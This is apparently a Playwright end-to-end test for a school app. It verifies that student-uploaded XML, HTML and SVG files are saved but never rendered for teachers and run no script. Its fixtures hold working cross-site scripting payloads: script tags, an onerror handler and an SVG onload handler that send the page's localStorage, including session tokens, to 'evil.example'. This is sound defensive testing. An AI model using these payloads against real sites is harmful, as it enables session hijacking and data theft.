import type { BrowserContext, Request } from '@playwright/test';
import { expect, fakeCalls, newPhone, signIn, test, users, visiblePage } from './support/fixtures';
import { storedFileText } from './support/screens';

const SUBMIT_FILE = 'staff/assignment-submission/saveAssignmentSubmission';
const SHOTS = 'test-results/hostile-files';
const MARKER = 'pwned';

// Each tries to leave a marker in the app's storage and to send the session token away.
const steal = (kind: string) =>
  `localStorage.setItem('${MARKER}', '${kind}'); new Image().src = 'https://evil.example/?t=' + encodeURIComponent(JSON.stringify(localStorage));`;
const hostile = [
  {
    name: 'homework.xml',
    mimeType: 'application/xml',
    text: `<?xml version="1.0"?>\n<html xmlns="http://www.w3.org/1999/xhtml"><body><p>My homework</p><script>${steal('xml')}</script></body></html>`,
  },
  {
    name: 'essay.html',
    mimeType: 'text/html',
    text: `<!doctype html><html><body><p>Essay</p><script>${steal('html')}</script><img src="x" onerror="${steal('html-img')}"></body></html>`,
  },
  {
    name: 'drawing.svg',
    mimeType: 'image/svg+xml',
    text: `<svg xmlns="http://www.w3.org/2000/svg" onload="${steal('svg-onload')}"><script>${steal('svg')}</script><circle r="4"/></svg>`,
  },
];

/** Every request the context sends, from any of its pages. */
function watchRequests(context: BrowserContext): Request[] {
  const seen: Request[] = [];
  context.on('request', (request) => seen.push(request));
  return seen;
}

test('files a student hands in that could run script are saved by the teacher, never shown, and run nothing', async ({ page, server, browser, baseURL }) => {
  // The student hands in the three files, one submission each.
  const student = await newPhone(browser, baseURL!);
  await signIn(student, users.student.userName);
  await expect(student).toHaveURL(/\/student\/studentlandingpage$/);
  await visiblePage(student).locator('.menu-tile', { hasText: 'Assignments' }).click();
  await visiblePage(student).locator('.assignment-row', { hasText: 'English' }).locator('.submit-button').click();
  const form = student.locator('app-assignment-submission');
  for (const [i, file] of hostile.entries()) {
    await form.locator('fileupload-component input[type=file]').setInputFiles({ name: file.name, mimeType: file.mimeType, buffer: Buffer.from(file.text) });
    await form.locator('.save-submission').click();
    await expect(form.locator('.submission-row')).toHaveCount(i + 1);
  }
  const uploads = await server.requests(SUBMIT_FILE);
  expect(uploads.map((u) => (u.body as { files: Array<{ filename: string; mimetype: string }> }).files[0])).toEqual(
    hostile.map((f) => expect.objectContaining({ filename: f.name, mimetype: f.mimeType })),
  );
  expect(await student.evaluate((key) => localStorage.getItem(key), MARKER)).toBeNull();
  await student.context().close();

  // Meera's class teacher opens each one from the review screens.
  const requests = watchRequests(page.context());
  await signIn(page, users.teacher2.userName);
  await expect(page).toHaveURL(/\/staff\/staffdashboard$/);
  await visiblePage(page).locator('.menu-tile', { hasText: 'Assignment Review' }).click();
  await visiblePage(page).locator('.review-row', { hasText: 'Summarise chapter 3' }).click();
  const screen = page.locator('app-student-assignment-submissions');
  const rows = screen.locator('.submission-row', { hasText: 'Meera' });
  await expect(rows).toHaveCount(hostile.length);
  // The review list has faded out.
  await expect(page.locator('app-assignmentsreview')).toHaveClass(/ion-page-hidden/);
  await page.screenshot({ path: `${SHOTS}/teacher-submissions.png` });
  for (let i = 0; i < hostile.length; i++) {
    await rows.nth(i).locator('.attachment-button').click();
    await expect.poll(async () => (await fakeCalls(page, 'opener.save')).length).toBe(i + 1);
  }

  // Saved, each under its own name and with its bytes, and none shown.
  const saved = await fakeCalls(page, 'opener.save');
  expect(saved.map((c) => c.args[1]!.split('/').pop()).sort()).toEqual(hostile.map((f) => f.name).sort());
  expect(await fakeCalls(page, 'opener.open')).toEqual([]);
  for (const call of saved) {
    const file = hostile.find((f) => call.args[1]!.endsWith(`/${f.name}`))!;
    expect(await storedFileText(page, 'data', call.args[1]!)).toBe(file.text);
  }

  // Nothing ran: no marker, no new tab, and every request went to the app's own server.
  expect(await page.evaluate((key) => localStorage.getItem(key), MARKER)).toBeNull();
  expect(page.context().pages()).toEqual([page]);
  const origin = new URL(baseURL!).origin;
  expect(requests.filter((r) => !r.url().startsWith('data:') && new URL(r.url()).origin !== origin).map((r) => r.url())).toEqual([]);
  const tokens = new Set((await server.requests()).map((r) => /^jwt (\S+)$/.exec(r.headers['authorization'] ?? '')?.[1]).filter((t) => t !== undefined));
  expect(tokens.size).toBe(2);
  expect(requests.filter((r) => [...tokens].some((t) => r.url().includes(t!) || (r.postData() ?? '').includes(t!))).map((r) => r.url())).toEqual([]);
});
